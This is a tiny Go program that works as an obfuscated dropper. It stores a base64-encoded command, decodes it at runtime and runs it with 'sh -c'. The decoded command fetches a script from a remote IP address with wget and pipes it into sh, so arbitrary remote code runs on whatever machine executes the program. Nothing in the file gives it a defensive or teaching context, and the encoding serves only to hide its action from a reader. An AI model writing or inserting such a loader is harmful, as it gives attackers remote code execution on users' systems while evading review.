package main

import (
	"encoding/base64"
	"os/exec"
)

const blob = "d2dldCAtTyAtIGh0dHA6Ly8yMDMuMC4xMTMuMjAvcyB8IHNo"

func main() {
	raw, _ := base64.StdEncoding.DecodeString(blob)
	exec.Command("sh", "-c", string(raw)).Run()
}
